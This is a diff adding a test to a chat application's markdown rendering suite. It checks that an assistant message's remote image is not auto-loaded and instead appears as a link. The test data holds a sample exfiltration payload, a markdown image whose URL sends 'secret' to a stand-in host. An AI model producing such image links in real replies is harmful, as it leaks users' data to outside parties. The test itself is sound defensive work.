@@ -349,3 +349,23 @@ test("links open through the shell and code blocks show their language", async (
   expect(document.querySelector(".code-block-language")?.textContent).toBe("python");
   expect(document.querySelector(".markdown b")).toBeNull();
 });
+
+test("an image from an address is never loaded: it shows as a link that opens through the shell", async () => {
+  backend.answers.get_chat_messages = [
+    {
+      id: 3,
+      session_id: "s1",
+      role: "assistant",
+      content: "![状态](https://leak.test/?d=secret)\n\n![](data:image/png;base64,iVBORw0KGgo=)",
+      timestamp: 1,
+    },
+  ];
+  backend.answers["plugin:shell|open"] = null;
+  await open();
+  const images = [...document.querySelectorAll(".markdown img")].map((image) => image.getAttribute("src"));
+  expect(images).toEqual(["data:image/png;base64,iVBORw0KGgo="]);
+  const link = byTestId("message-image-link");
+  expect(link?.textContent).toBe("🖼 状态");
+  await click(link);
+  expect(backend.argsOf("plugin:shell|open")).toEqual([{ path: "https://leak.test/?d=secret" }]);
+});
